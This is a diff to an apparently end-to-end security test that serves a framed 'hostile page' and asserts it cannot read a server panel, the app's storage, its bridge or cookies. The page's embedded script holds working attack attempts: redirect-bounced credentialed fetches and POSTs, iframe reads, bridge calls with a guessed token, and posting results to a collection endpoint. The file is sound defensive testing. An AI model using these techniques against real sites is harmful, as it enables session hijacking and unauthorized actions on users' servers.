@@ -1,8 +1,11 @@
 import http from 'node:http';
 import type { AddressInfo } from 'node:net';
+import type { PanelCall } from '../../dev/panel-sim/types.ts';
 import { BRIDGE_TOKEN_META } from '../../src/platform/http/browser';
 import { expect, test } from './fixtures';
+import { DEMO_LOGIN } from '../../dev/panel-sim/features/webssh.ts';
 import { entryOf, ServerListPage } from './pages/serverlist';
+import { SshLoginPage, TerminalPage } from './pages/terminal';
 import { editBackendAnswer, WebPageView } from './pages/webpage';
 
 /**
@@ -26,8 +29,22 @@ const HOSTILE_PAGE = `<!DOCTYPE html><html><head><meta charset="utf-8"><title>ho
     try { report[name] = { ok: true, value: await fn() }; } catch (e) { report[name] = { ok: false, error: String((e && e.name) || e) }; }
   };
   const text = async (r) => r.status + ' ' + (await r.text());
-  // the app's own address as this page's proxy would fetch it
-  const throughProxy = (p) => location.pathname.replace(/\\/https?\\/[^/]+\\/.*$/, '/http/' + new URL(app).host + p);
+  // another address by way of a redirect of its own site, which the proxy points at that address's serving origin
+  const bounce = (to) => '/bounce?to=' + encodeURIComponent(to);
+  const guessed = 'http://127.0.0.1:' + (Number(location.port) + 1);
+  const xhr = (url) => new Promise((resolve, reject) => {
+    const x = new XMLHttpRequest();
+    x.open('GET', url);
+    x.onload = () => resolve(x.status + ' ' + x.responseText);
+    x.onerror = () => reject(new Error('xhr failed'));
+    x.send();
+  });
+  const frameOf = (src) => new Promise((resolve, reject) => {
+    const f = document.createElement('iframe');
+    f.src = src;
+    f.onload = () => { try { resolve(f.contentDocument.documentElement.outerHTML); } catch (e) { reject(e); } };
+    document.body.append(f);
+  });
   const secureStore = () => new Promise((resolve, reject) => {
     const req = indexedDB.open('tarrowin-secure', 1);
     req.onupgradeneeded = () => { req.transaction.abort(); resolve('absent'); };
@@ -53,25 +70,56 @@ const HOSTILE_PAGE = `<!DOCTYPE html><html><head><meta charset="utf-8"><title>ho
   await attempt('parentStorage', () => JSON.stringify(Object.entries(parent.localStorage)));
   await attempt('parentDatabases', () => parent.indexedDB.databases());
   await attempt('appPage', () => fetch(app + '/').then(text));
-  await attempt('appPageThroughProxy', () => fetch(throughProxy('/')).then(text));
+  await attempt('appPageThroughProxy', () => fetch(bounce(app + '/')).then(text));
+  const panel = q.get('panel');
+  await attempt('panel', () => fetch(panel + '/', { credentials: 'include' }).then(text));
+  await attempt('panelThroughProxy', () => fetch(bounce(panel + '/'), { credentials: 'include' }).then(text));
+  await attempt('panelThroughProxyNoCors', () => fetch(bounce(panel + '/'), { mode: 'no-cors', credentials: 'include' }).then((r) => r.type + ' ' + r.status));
+  await attempt('panelPostThroughProxy', () => fetch(bounce(panel + '/system?action=GetSystemTotal'), { method: 'POST', mode: 'no-cors', credentials: 'include', body: 'a=1' }).then((r) => r.type));
+  await attempt('panelXhr', () => xhr(bounce(panel + '/')));
+  await attempt('panelFrame', () => frameOf(bounce(panel + '/')));
+  await attempt('guessedServingOrigin', () => fetch(guessed + '/').then(text));
+  await attempt('cookies', () => document.cookie);
   await attempt('storage', () => JSON.stringify(Object.entries(localStorage)));
   await attempt('databases', () => indexedDB.databases().then((d) => d.map((x) => x.name)));
   await attempt('secureStore', secureStore);
   await attempt('bridgeHttp', () =>
     fetch(app + '/__bridge/http', { method: 'POST', headers: { 'x-bridge-token': 'guess', 'content-type': 'application/json' }, body: wire }).then(text));
   await attempt('bridgeHttpNoCors', () => fetch(app + '/__bridge/http', { method: 'POST', mode: 'no-cors', body: wire }).then((r) => r.type));
-  await attempt('bridgeHttpThroughProxy', () => fetch(throughProxy('/__bridge/http'), { method: 'POST', body: wire }).then(text));
+  await attempt('bridgeHttpThroughProxy', () => fetch(bounce(app + '/__bridge/http'), { method: 'POST', body: wire }).then(text));
   for (const p of ['/__bridge/', '/__bridge/ws', '/__bridge/http']) await attempt('socket ' + p, () => socket(app.replace(/^http/, 'ws') + p));
   await fetch(q.get('report'), { method: 'POST', mode: 'no-cors', body: JSON.stringify(report) });
 })();
 </script></body></html>`;
 
+type Report = Record<string, { ok: boolean; value?: unknown; error?: string } | string>;
+
+/** Every way at the panel failed to read it; what a no-cors request got is opaque. */
+function expectNoPanelRead(report: Report) {
+  for (const name of ['panel', 'panelThroughProxy', 'panelXhr', 'panelFrame', 'guessedServingOrigin']) expect(report[name], name).toMatchObject({ ok: false });
+  expect(report.panelThroughProxyNoCors).toEqual({ ok: true, value: 'opaque 0' });
+  expect(report.panelPostThroughProxy).toEqual({ ok: true, value: 'opaque' });
+}
+
+/** What reached the panel besides the app's own signed calls (its status poll): no call with its session, and none it carried out. */
+function expectNoSessionCall(calls: PanelCall[]) {
+  const others = calls.filter((c) => c.fields.request_time === undefined);
+  expect(others.filter((c) => c.withSession)).toEqual([]);
+  expect(others.filter((c) => c.outcome === 'ok')).toEqual([]);
+}
+
 async function startHostileSite() {
-  const reports: Record<string, { ok: boolean; value?: unknown; error?: string } | string>[] = [];
+  const reports: Report[] = [];
   const server = http.createServer((req, res) => {
     const body: Buffer[] = [];
     req.on('data', (c: Buffer) => body.push(c));
     req.on('end', () => {
+      const bounce = /^\/bounce\?to=(.*)$/.exec(req.url ?? '');
+      if (bounce) {
+        res.writeHead(307, { Location: decodeURIComponent(bounce[1]) });
+        res.end();
+        return;
+      }
       if (req.url === '/report' && req.method === 'POST') {
         reports.push(JSON.parse(Buffer.concat(body).toString('utf8')));
         res.writeHead(204);
@@ -87,7 +135,7 @@ async function startHostileSite() {
   return { url, reports, close: () => new Promise((r) => server.close(r)) };
 }
 
-test('a framed page gets neither the token, the storage, the keys nor the bridge; the panel sees nothing', async ({ page, panels, baseURL }) => {
+test('a framed page gets neither the token, the storage, the keys, the bridge nor a panel; the panel sees no call with a session', async ({ page, panels, baseURL }) => {
   const stored = await panels();
   const target = await panels();
   const hostile = await startHostileSite();
@@ -123,18 +171,47 @@ test('a framed page gets neither the token, the storage, the keys nor the bridge
   }
   // no CORS from the app's server, and the proxy will not fetch the app for a page
   expect(report.appPage).toMatchObject({ ok: false });
-  expect(report.appPageThroughProxy).toEqual({ ok: true, value: '403 ' });
+  expect(report.appPageThroughProxy).toMatchObject({ ok: false });
   // its own origin holds nothing of the app's
   expect(report.storage).toEqual({ ok: true, value: '[]' });
   expect(report.databases).toEqual({ ok: true, value: [] });
   expect(report.secureStore).toEqual({ ok: true, value: 'absent' });
   // the bridge: no CORS, no token, nothing through the proxy, no socket that answers
   expect(report.bridgeHttp).toMatchObject({ ok: false });
-  expect(report.bridgeHttpThroughProxy).toEqual({ ok: true, value: '403 ' });
+  expect(report.bridgeHttpThroughProxy).toMatchObject({ ok: false });
+  expectNoPanelRead(report);
   for (const p of ['/__bridge/', '/__bridge/ws', '/__bridge/http']) {
     const seen = report[`socket ${p}`] as { value: string[] };
     expect(seen.value.filter((s) => s.startsWith('message ')), p).toEqual([]);
   }
-  expect(target.state.calls).toEqual([]);
+  expectNoSessionCall(target.state.calls);
+  await hostile.close();
+});
+
+test('after a terminal sign-in, a page shown in "/WebPage" reads nothing of the panel, and the panel sees no call with its session', async ({ page, panels }) => {
+  const target = await panels();
+  const hostile = await startHostileSite();
+  await editBackendAnswer(page, '/api/advs/index', (answer) => {
+    (answer.data as { url: string }[])[0].url = `${hostile.url}/evil?panel=${encodeURIComponent(target.url)}&report=${encodeURIComponent(`${hostile.url}/report`)}`;
+  });
+  const login = new SshLoginPage(page);
+  await login.openFrom(target);
+  await expect(login.field('username')).toBeVisible();
+  await login.signIn(DEMO_LOGIN.username, DEMO_LOGIN.password);
+  const term = new TerminalPage(page);
+  await term.root().waitFor();
+  // the web view's cookies now hold the panel's session
+  expect(target.state.calls.some((c) => c.withSession)).toBe(true);
+  const before = target.state.calls.length;
+  await term.back();
+  await login.dashboard.back();
+
+  const web = new WebPageView(page);
+  await new ServerListPage(page).adPictures().first().click();
+  await expect(web.content()).toContainText('Hostile page');
+  await expect.poll(() => hostile.reports.length).toBe(1);
+  expectNoPanelRead(hostile.reports[0]);
+  expect(hostile.reports[0].cookies).toEqual({ ok: true, value: '' });
+  expectNoSessionCall(target.state.calls.slice(before));
   await hostile.close();
 });
